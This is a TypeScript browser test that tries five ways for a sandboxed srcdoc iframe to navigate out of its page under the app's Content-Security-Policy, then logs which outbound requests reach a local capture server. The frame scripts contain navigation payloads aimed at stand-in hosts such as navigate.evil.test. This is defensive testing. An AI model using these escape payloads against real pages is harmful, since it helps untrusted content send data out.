/*
 * Tries several ways for a sandboxed srcdoc frame to leave its page, under the app's own
 * Content-Security-Policy, and prints which outbound requests were recorded. A local server hands
 * out whatever document the current case put in the shared page variable, so a case must fill it
 * before navigating. The outcome is read from the printed line, since the cases assert nothing.
 */
import http from 'node:http';
import type { AddressInfo } from 'node:net';
import type { Browser } from 'playwright-core';
import { afterAll, beforeAll, it } from 'vitest';
import { pageContentSecurityPolicy } from '../../src/host/hostSecurity';
import { launchBrowser } from '../support';
import { startOutboundServers, type OutboundServers } from '../support/outboundChannels';

let browser: Browser;
let app: http.Server;
let origin: string;
let outbound: OutboundServers;
let hostPage = '';

beforeAll(async () => {
  outbound = await startOutboundServers();
  // The policy is built per request because the port is known only once the server listens.
  app = http.createServer((request, response) => {
    response
      .writeHead(200, {
        'Content-Type': 'text/html; charset=utf-8',
        'Content-Security-Policy': pageContentSecurityPolicy((app.address() as AddressInfo).port),
      })
      .end(hostPage);
  });
  await new Promise<void>((resolve) => app.listen(0, '127.0.0.1', resolve));
  origin = `http://127.0.0.1:${(app.address() as AddressInfo).port}`;
  // The browser arguments come from the outbound servers, so those must be running first.
  browser = await launchBrowser(outbound.browserArgs);
});
afterAll(async () => {
  await browser?.close();
  app.close();
  await outbound.close();
});

/**
 * The head precedes the script, so a meta policy already applies when the script is parsed.
 */
const frameHtml = (head: string, script: string) =>
  `<!DOCTYPE html><html><head>${head}</head><body><p>x</p><script>${script}</script></body></html>`;

const variants: [string, string, string][] = [
  ['baseline', 'sandbox="allow-scripts"', frameHtml('', "setTimeout(function(){location.href='http://navigate.evil.test/n?d=1'},100)")],
  ['csp attr', `sandbox="allow-scripts" csp="default-src 'none'; script-src 'unsafe-inline'"`, frameHtml('', "setTimeout(function(){location.href='http://navigate.evil.test/n?d=1'},100)")],
  ['meta csp', 'sandbox="allow-scripts"', frameHtml(`<meta http-equiv="Content-Security-Policy" content="default-src 'none'; script-src 'unsafe-inline'">`, "setTimeout(function(){location.href='http://navigate.evil.test/n?d=1'},100)")],
  ['window.open self', 'sandbox="allow-scripts"', frameHtml('', "setTimeout(function(){window.open('http://open.evil.test/o','_self')},100)")],
  ['anchor click', 'sandbox="allow-scripts"', frameHtml('', "setTimeout(function(){var a=document.createElement('a');a.href='http://click.evil.test/c';document.body.appendChild(a);a.click()},100)")],
];

it.each(variants)('%s', async (name, attrs, html) => {
  hostPage = `<!DOCTYPE html><html><body><iframe id="v" ${attrs}></iframe><script>document.getElementById('v').srcdoc=${JSON.stringify(html).replace(/</g, '\\u003c')};</script></body></html>`;
  outbound.reset();
  const page = await (await browser.newContext()).newPage();
  const errors: string[] = [];
  page.on('console', (m) => errors.push(m.text()));
  await page.goto(origin + '/');
  // The frames act 100 ms after their script runs, well inside this wait.
  await page.waitForTimeout(2000);
  console.log(name, JSON.stringify(outbound.log), errors.join(' | ').slice(0, 300));
  await page.context().close();
});
